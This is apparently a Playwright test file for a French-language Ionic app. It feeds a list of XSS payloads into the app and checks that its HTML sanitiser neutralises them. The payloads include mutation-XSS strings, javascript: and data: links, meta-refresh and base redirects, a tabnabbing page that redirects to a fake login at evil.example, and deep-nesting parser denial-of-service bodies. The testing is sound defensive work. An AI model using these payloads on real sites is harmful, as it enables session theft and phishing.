import { Locator, Page } from '@playwright/test';
import { VIDEO_PLAYERS } from '../src/ui/markup/video-players';
import { expect, screenAddress, test } from './fixtures';

/*
 * Script-injection vectors put by the demo service into every text it serves. Each calls
 * `pwned()`, a function the test puts on `window` in every frame, if it ever runs; a host
 * nobody knows, `evil.example`, answers any request with a page that calls it too.
 *
 * The content security policy is set aside here, so that the sanitiser alone stands between a
 * vector and the trap: whatever the page tried would run. Under the policy, Chromium reports an
 * event-handler attribute as a refused inline handler as soon as it is parsed, even into an
 * inert document where it can never run (DOMPurify's own parser, the template that reads an
 * accessible name); those reports are harmless, but the fixture's check could not tell them
 * from a handler that really tried.
 */
const EVIL = 'https://evil.example';
/**
 * A page elsewhere that an article may well link to, whose script tries to send the window
 * that opened it to a fake login.
 */
const FOREIGN = 'https://foreign.example';
const FOREIGN_PAGE = `<!doctype html><title>Ailleurs</title><script>
  if (window.opener) window.opener.location = '${EVIL}/connexion';
</script>`;

const VECTORS: readonly (readonly [name: string, markup: string])[] = [
  ['a script', '<script>pwned(1)</script>'],
  ['an image’s error handler', '<img src=x onerror=pwned(1)>'],
  ['an SVG’s load handler', '<svg onload=pwned(1)>'],
  ['a body’s load handler', '<body onload=pwned(1)>'],
  ['a toggle handler', '<details open ontoggle=pwned(1)><summary>Détails</summary>x</details>'],
  ['a focus handler', '<input autofocus onfocus=pwned(1)>'],
  ['a javascript: link', '<a href="javascript:pwned(1)">un lien</a>'],
  ['a javascript: link in disguise', '<a href=" &#106;ava&#x09;script&colon;pwned(1)">un lien</a>'],
  ['a javascript: address', 'javascript:pwned(1)'],
  ['a data: link', '<a href="data:text/html,&lt;script&gt;pwned(1)&lt;/script&gt;">un lien</a>'],
  ['a data: frame', '<iframe src="data:text/html,<script>pwned(1)</script>"></iframe>'],
  ['a data: address', 'data:text/html,<script>pwned(1)</script>'],
  ['a srcdoc frame', '<iframe srcdoc="&lt;script&gt;pwned(1)&lt;/script&gt;"></iframe>'],
  ['an SVG script', '<svg><script>pwned(1)</script></svg>'],
  [
    'an SVG animated link',
    '<svg><a><animate attributeName=href values=javascript:pwned(1) /><text y=20>un lien</text></a></svg>',
  ],
  ['a MathML link', '<math><mtext href="javascript:pwned(1)">un lien</mtext></math>'],
  ['mutation through MathML', '<math><mtext><table><mglyph><style><img src=x onerror=pwned(1)>'],
  ['mutation through SVG', '<svg></p><style><a title="</style><img src=x onerror=pwned(1)>">'],
  [
    'mutation through nested forms',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=pwned(1)>',
  ],
  [
    'mutation through a serialised SVG style',
    '<svg><style>&lt;img src=x onerror=pwned(1)&gt;</style></svg>',
  ],
  ['mutation through noscript', '<noscript><p title="</noscript><img src=x onerror=pwned(1)>">'],
  [
    'a declarative shadow root',
    '<div><template shadowrootmode="open"><img src=x onerror=pwned(1)></template></div>',
  ],
  ['a base address', `<base href="${EVIL}/"><a href="/page">un lien</a>`],
  ['a refresh', `<meta http-equiv="refresh" content="0;url=${EVIL}/">`],
  [
    'a style sheet',
    `<style>@import url(${EVIL}/x.css);</style><link rel=stylesheet href=${EVIL}/y.css>`,
  ],
  ['CSS url(javascript:)', '<p style="background:url(javascript:pwned(1))">texte</p>'],
  ['CSS expression()', '<p style="width:expression(pwned(1))">texte</p>'],
  [
    'layers over the whole screen',
    '<span style="position:absolute;top:-50vh;left:-50vw;width:200vw;height:200vh;z-index:2147483647;background:#fff">Touchez ici</span>' +
      '<span style="display:inline-block;position:relative;z-index:2147483647;transform:scale(100);background:#fff">Touchez là</span>',
  ],
  ['a frame from an unknown host', `<iframe src="${EVIL}/"></iframe>`],
  [
    'a form and a formaction',
    `<form action="${EVIL}/"><input name=pwd><button formaction="javascript:pwned(1)">Envoyer</button></form>`,
  ],
  ['an object', '<object data="javascript:pwned(1)"></object><embed src="javascript:pwned(1)">'],
  ['an attribute break-out', '"\'><img src=x onerror=pwned(1)>'],
  ['a template expression', "{{constructor.constructor('pwned(1)')()}}"],
  ['a link to a page that takes over its opener', `<a href="${FOREIGN}/">un lien</a>`],
];

/** What went wrong while the test ran: code run, the host nobody knows contacted, the app left. */
interface Watch {
  ran: string[];
  contacted: string[];
  /** Addresses the app's page moved to, away from the app. */
  left: string[];
  /** Windows opened at anything but a web page of the app's own server (the demo's site). */
  opened: string[];
  /** Pages elsewhere opened with a hold on the app's window, or told its address. */
  held: string[];
}

interface Watching {
  seen: Watch;
  /** How many pages elsewhere were opened. */
  foreign: () => number;
  /** Once every opened window has been looked at. */
  settled: () => Promise<unknown>;
}

async function watch(page: Page, origin: string): Promise<Watching> {
  const seen: Watch = { ran: [], contacted: [], left: [], opened: [], held: [] };
  const looked: Promise<void>[] = [];
  let foreign = 0;
  await page.exposeFunction('pwned', (what: unknown) => seen.ran.push(String(what)));
  await page.context().route(`${EVIL}/**`, (route) => {
    seen.contacted.push(route.request().url());
    return route.fulfill({ contentType: 'text/html', body: '<script>pwned("evil")</script>' });
  });
  await page
    .context()
    .route(`${FOREIGN}/**`, (route) =>
      route.fulfill({ contentType: 'text/html', body: FOREIGN_PAGE }),
    );
  page.on('framenavigated', (frame) => {
    if (frame === page.mainFrame() && !frame.url().startsWith(origin)) seen.left.push(frame.url());
  });
  // Every new window, whether the page opening it keeps a hold on it or not.
  page.context().on('page', (opened) => {
    looked.push(
      (async () => {
        await opened.waitForLoadState('load');
        if (opened.url().startsWith(`${FOREIGN}/`)) {
          foreign++;
          const { held, referrer } = await opened.evaluate(() => ({
            held: window.opener !== null,
            referrer: document.referrer,
          }));
          if (held || referrer !== '')
            seen.held.push(`${opened.url()}: opener ${held}, referrer ${referrer}`);
        } else if (!opened.url().startsWith(`${origin}/`)) {
          seen.opened.push(opened.url());
        }
        await opened.close();
      })(),
    );
  });
  return { seen, foreign: () => foreign, settled: () => Promise.all(looked) };
}

/**
 * What, in the app's document, could run code, post a form, load from elsewhere or take the
 * page away: none of it may come out of the sanitiser.
 */
function dangersInPage(players: typeof VIDEO_PLAYERS): string[] {
  // A player's folder (its path ends with a slash) holds players; any other path is one.
  const isPlayer = (src: string | null): boolean => {
    const url = URL.parse(src ?? '');
    return (
      url?.protocol === 'https:' &&
      players.some(
        ([host, path]) =>
          url.host === host &&
          (path.endsWith('/')
            ? url.pathname.startsWith(path) && url.pathname !== path
            : url.pathname === path),
      )
    );
  };
  const forbidden = new Set(
    'script style link meta base form object embed frame frameset svg math template noscript'.split(
      ' ',
    ),
  );
  const addresses = new Set(
    'href src srcset action formaction data poster background xlink:href'.split(' '),
  );
  const found: string[] = [];
  for (const element of document.querySelectorAll('app-root *')) {
    const tag = element.localName;
    if (forbidden.has(tag)) found.push(`<${tag}>`);
    if (tag === 'iframe' && !isPlayer(element.getAttribute('src'))) {
      found.push(`frame ${element.getAttribute('src')}`);
    }
    for (const { name, value } of element.attributes) {
      // As a browser reads an address: without blanks and control characters.
      const address = [...value]
        .filter((char) => char > ' ')
        .join('')
        .toLowerCase();
      if (/^on/i.test(name) || ['srcdoc', 'formaction', 'action'].includes(name)) {
        found.push(`${tag}[${name}]`);
      } else if (
        addresses.has(name) &&
        /^(?:javascript|vbscript|data):/.test(address) &&
        !(tag === 'img' && name === 'src' && address.startsWith('data:image/'))
      ) {
        found.push(`${tag}[${name}=${value}]`);
      } else if (
        name === 'style' &&
        /expression|javascript:|url\((?!\s*["']?https?:)/i.test(value)
      ) {
        found.push(`${tag}[style=${value}]`);
      }
    }
  }
  found.push(...[...document.querySelectorAll('base')].map(() => '<base>'));
  found.push(
    ...[...document.querySelectorAll('meta[http-equiv]')]
      .filter((meta) => meta.getAttribute('http-equiv') !== 'Content-Security-Policy')
      .map((meta) => `<meta http-equiv=${meta.getAttribute('http-equiv')}>`),
  );
  return found;
}

async function expectNothingDangerous(page: Page, screen: string): Promise<void> {
  expect(
    await page.evaluate(dangersInPage, VIDEO_PLAYERS),
    `dangerous markup on ${screen}`,
  ).toEqual([]);
}

/** Taps every link of server markup a person could see and tap; none may take the app away. */
async function tapLinks(page: Page, where: Locator): Promise<void> {
  const url = page.url();
  for (const link of await where.locator('a').all()) {
    if (await link.isVisible()) await link.click();
  }
  expect(page.url()).toBe(url);
}

/** An event's link button, captioned with the hostile text: its address is none to open. */
async function tapEventLink(where: Locator, markup: string): Promise<void> {
  const link = where.locator('.actions ion-button').filter({ hasText: markup }).first();
  await expect(link).toBeVisible();
  await link.click();
}

async function fromMenu(page: Page, screen: string, entry: string): Promise<void> {
  await page.locator(`${screen} ion-menu-button`).click();
  await page
    .getByRole('navigation', { name: 'Menu principal' })
    .getByRole('button', { name: entry, exact: true })
    .click();
}

async function acceptAlert(page: Page, message: string): Promise<void> {
  const alert = page.getByRole('alertdialog');
  await expect(alert.locator('.alert-message')).toContainText(message);
  await alert.getByRole('button', { name: 'OK' }).click();
  await expect(alert).toHaveCount(0);
}

const feed = (page: Page) => page.locator('app-actualites');
const article = (page: Page) => page.locator('app-article-detail');

/** An article opened from the feed: its ordinary paragraph, its links and actions, back. */
async function readArticle(page: Page, markup: string): Promise<void> {
  await expect(article(page).locator('.body')).toContainText('Premier paragraphe.');
  await expect(article(page).locator('ion-title')).toHaveText(markup);
  await expectNothingDangerous(page, 'the article');
  await tapLinks(page, article(page).locator('.title, .body'));
  await page.getByRole('button', { name: 'Actions' }).click();
  await page.getByRole('button', { name: "J'aime" }).click();
  await expect(page.getByRole('button', { name: "J'aime" })).toHaveAttribute(
    'aria-pressed',
    'true',
  );
  await page.getByRole('button', { name: 'Retour' }).click();
  await expect(page).toHaveURL(screenAddress('actualites'));
}

test.describe('hostile markup in every text the services send', () => {
  test.use({ bypassCSP: true });
  // Without Ionic's animations: the walk has some twenty moves, and they show no server text.
  test.beforeEach(({ page }) =>
    page.addInitScript(() => {
      (window as unknown as { Ionic: unknown }).Ionic = { config: { animated: false } };
    }),
  );

  test('the trap sees what runs in a page that trusts its markup', async ({ page, demo }) => {
    const { seen, settled } = await watch(page, demo.url);
    const markup = [
      '<img src=x onerror=pwned(1)>',
      '<iframe src="data:text/html,<script>pwned(2)</script>"></iframe>',
      '<iframe srcdoc="<script>pwned(3)</script>"></iframe>',
      `<iframe src="${EVIL}/"></iframe>`,
      `<a href="${FOREIGN}/" target="_blank" rel="opener">un lien</a>`,
    ].join('');
    await page.route('https://trusting.example/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: markup }),
    );
    await page.goto('https://trusting.example/');
    await expect.poll(() => [...seen.ran].sort()).toEqual(['1', '2', '3', 'evil']);
    // A page opened with a hold on its opener takes it over.
    await page.getByRole('link', { name: 'un lien' }).click();
    await expect(page).toHaveURL(`${EVIL}/connexion`);
    await settled();
    expect(seen.contacted).toEqual([`${EVIL}/`, `${EVIL}/connexion`]);
    expect(seen.held).toEqual([`${FOREIGN}/: opener true, referrer https://trusting.example/`]);
  });

  for (const [name, markup] of VECTORS) {
    test(`${name}: never runs, the screens stay usable`, async ({ page, demo }) => {
      const { seen, foreign, settled } = await watch(page, demo.url);
      demo.hostileTexts.set(markup);
      // The 5th: a day of the demo's agenda with an event that has a link.
      const now = new Date();
      await page.clock.setFixedTime(new Date(now.getFullYear(), now.getMonth(), 5, 10, 0));
      await page.goto('/');

      // The directory's refusal, shown as written.
      await page.getByRole('button', { name: 'Accès adhérent' }).click();
      await page.getByRole('textbox', { name: 'Identifiant' }).fill('marie.lefebvre');
      await page.getByRole('textbox', { name: 'Mot de passe' }).fill('mauvais mot de passe');
      await page.getByRole('button', { name: 'CONNEXION' }).click();
      await acceptAlert(page, markup);
      await page.getByRole('textbox', { name: 'Mot de passe' }).fill('Kolvane2026');
      await page.getByRole('button', { name: 'CONNEXION' }).click();

      // The feed: rows, the carousel and its question, the category filter; the menu's name.
      const rows = feed(page).locator('button.row');
      await expect(rows).toHaveCount(10);
      await page.locator('app-actualites ion-menu-button').click();
      const menu = page.getByRole('navigation', { name: 'Menu principal' });
      await expect(menu.locator('.menu-name')).toHaveText(`${markup} ${markup} ${markup}`);
      await expectNothingDangerous(page, 'the menu');
      await page.keyboard.press('Escape');
      await expect(menu).toBeHidden();
      await expect(rows.first().locator('.excerpt')).toHaveText(markup);
      const slides = feed(page).getByRole('region', { name: 'À la une' }).getByRole('button');
      await expect(slides).toHaveCount(5);
      await expect(slides.first().locator('.slide-title')).toHaveText(markup);
      await expectNothingDangerous(page, 'the feed');

      await feed(page).getByRole('button', { name: 'Filtrer par catégorie' }).click();
      const choices = page.locator('ion-popover').getByRole('button');
      await expect(choices).toHaveText([...new Array<string>(5).fill(markup), 'Tous les articles']);
      await expectNothingDangerous(page, 'the category filter');
      await choices.first().click();
      await expect(feed(page).locator('.filter-title')).toHaveText(markup);
      await expect(rows.first()).toBeVisible();
      await feed(page).getByRole('button', { name: 'Filtrer par catégorie' }).click();
      await page.locator('ion-popover').getByRole('button', { pressed: true }).click();
      await expect(slides).toHaveCount(5);

      // A slide whose page address is no web address opens nothing.
      await slides.nth(3).click();
      await expect(page).toHaveURL(screenAddress('actualites'));

      // A public article from its row, a private one from its slide.
      await rows.first().click();
      await readArticle(page, markup);
      await slides.nth(2).click();
      await readArticle(page, markup);

      // The question of the month.
      await slides.nth(4).click();
      await expect(page).toHaveURL(screenAddress('question-of-month'));
      await expect(page.getByRole('checkbox')).toHaveCount(5);
      await expectNothingDangerous(page, 'the question');
      await tapLinks(page, page.locator('app-question-of-month :is(.question, .answers)'));
      await page.getByRole('checkbox').first().check();
      await expect(page.getByRole('button', { name: 'ENREGISTRER' })).toBeEnabled();
      await page.getByRole('button', { name: 'Retour' }).click();
      await expect(page).toHaveURL(screenAddress('actualites'));

      // The agenda: the day's popover with its links and a saved event, then the list.
      await fromMenu(page, 'app-actualites', 'Agenda');
      await expect(page).toHaveURL(screenAddress('agenda'));
      await page.getByRole('gridcell', { selected: true }).getByRole('button').click();
      const popover = page.locator('app-agenda-detail-popover');
      await expect(popover.locator('.title').first()).toHaveText(markup);
      await expectNothingDangerous(page, 'the day’s popover');
      const described = await popover.locator('.infos').first().innerHTML();
      await tapLinks(page, popover.locator('.infos'));
      await tapEventLink(popover, markup);
      await popover.getByRole('button', { name: "Enregistrer l'événement" }).first().click();
      await acceptAlert(page, `L'événement "${markup}" est enregistré`);
      await popover.getByRole('button', { name: 'Fermer' }).click();
      await page.getByRole('button', { name: 'Afficher la liste' }).click();
      // The list shows a description as the popover does.
      const list = page.locator('.month-list');
      expect(await list.locator('.infos').first().innerHTML()).toBe(described);
      await expectNothingDangerous(page, 'the agenda’s list');
      await tapLinks(page, list.locator('.infos'));
      await tapEventLink(list, markup);
      await expect(page).toHaveURL(screenAddress('agenda'));

      // The settings.
      await fromMenu(page, 'app-agenda', 'Paramètres');
      await expect(page).toHaveURL(screenAddress('parametres'));
      const titles = page.locator('app-parametres .categories .title');
      await expect(titles.first()).toHaveText(markup);
      await expectNothingDangerous(page, 'the settings');
      await page.locator('app-parametres button.flag').first().click();
      await expect(page.getByRole('button', { name: 'Enregistrer les paramètres' })).toBeVisible();

      // Still the app, and it still answers.
      await fromMenu(page, 'app-parametres', 'Actualités');
      await expect(rows).toHaveCount(10);
      await settled();
      expect(seen).toEqual({ ran: [], contacted: [], left: [], opened: [], held: [] });
      if (markup.includes(FOREIGN)) expect(foreign()).toBeGreaterThan(0);
    });
  }
});

/** Every article the app asks for comes with this markup as its body. */
async function withBody(page: Page, markup: string): Promise<void> {
  await page.route(/\/get_post\.php\?/, async (route) => {
    const response = await route.fetch();
    const envelope = (await response.json()) as { Data: { content: string } };
    envelope.Data.content = Buffer.from(markup, 'latin1').toString('base64');
    await route.fulfill({ response, json: envelope });
  });
}

test.describe('markup past what the parser is given: too deep, too many elements', () => {
  const ordinary = '<p>Premier paragraphe.</p>';

  for (const [name, body] of [
    ['a megabyte of nested elements', ordinary + '<div>'.repeat(200_000) + 'fin'],
    // Within the length limit, but more than a phone draws in time, or costly to go through.
    ['250,000 comments', '<!--x-->'.repeat(250_000)],
    ['280,000 empty elements 251 levels deep', '<div>'.repeat(250) + '<i></i>'.repeat(280_000)],
    ['499,000 paragraphs', '<p>'.repeat(499_000)],
  ] as const) {
    test(`${name}: the article without its body, the screen back within a second`, async ({
      page,
    }) => {
      await withBody(page, body);
      await page.goto('/');
      await page.getByRole('button', { name: 'Accès public' }).click();
      const answered = page.waitForResponse(/\/get_post\.php\?/);
      await feed(page).locator('button.row').first().click();
      await answered;
      const started = Date.now();
      await expect(page.locator('ion-loading')).toHaveCount(0, { timeout: 1_000 });
      await expect(article(page).getByRole('heading', { level: 1 })).toBeVisible({
        timeout: 1_000,
      });
      await page.getByRole('button', { name: 'Retour' }).click();
      await expect(page).toHaveURL(screenAddress('actualites'), { timeout: 1_000 });
      expect(Date.now() - started).toBeLessThan(1_000);
      await expect(article(page)).toHaveCount(0);
    });
  }

  test('a long body whose comments and attributes hold deep markup is shown whole', async ({
    page,
  }) => {
    const deep = '<div>'.repeat(600);
    const body =
      ordinary +
      `<!-- ${deep} -->`.repeat(20) +
      `<p title="${deep}">Milieu.</p>`.repeat(20) +
      '<p>Un paragraphe ordinaire, et <b>du gras</b>.</p>'.repeat(2_000) +
      '<p>Dernier paragraphe.</p>';
    await withBody(page, body);
    await page.goto('/');
    await page.getByRole('button', { name: 'Accès public' }).click();
    await feed(page).locator('button.row').first().click();
    await expect(article(page).locator('.body')).toContainText('Dernier paragraphe.');
    await expect(article(page).locator('.body p[title]')).toHaveCount(20);
  });
});

/**
 * Comments before any content, which Blink hangs on the document in time that grows with the
 * square of their number.
 */
test.describe('comments before any content', () => {
  for (const [name, title] of [
    ['30,000 comments', '<!--x-->'.repeat(30_000)],
    ['20,000 processing instructions', '<?x>'.repeat(20_000)],
  ] as const) {
    test(`a row's title of ${name}: the feed within a second of its answer`, async ({ page }) => {
      await page.route(/\/get_news\.php\?/, async (route) => {
        const response = await route.fetch();
        const envelope = (await response.json()) as { Data: { Posts: { title: string }[] } };
        envelope.Data.Posts[0].title = title;
        await route.fulfill({ response, json: envelope });
      });
      await page.goto('/');
      const answered = page.waitForResponse(/\/get_news\.php\?/);
      await page.getByRole('button', { name: 'Accès public' }).click();
      await answered;
      const started = Date.now();
      await expect(feed(page).locator('button.row')).toHaveCount(10, { timeout: 1_000 });
      expect(Date.now() - started).toBeLessThan(1_000);
    });
  }
});
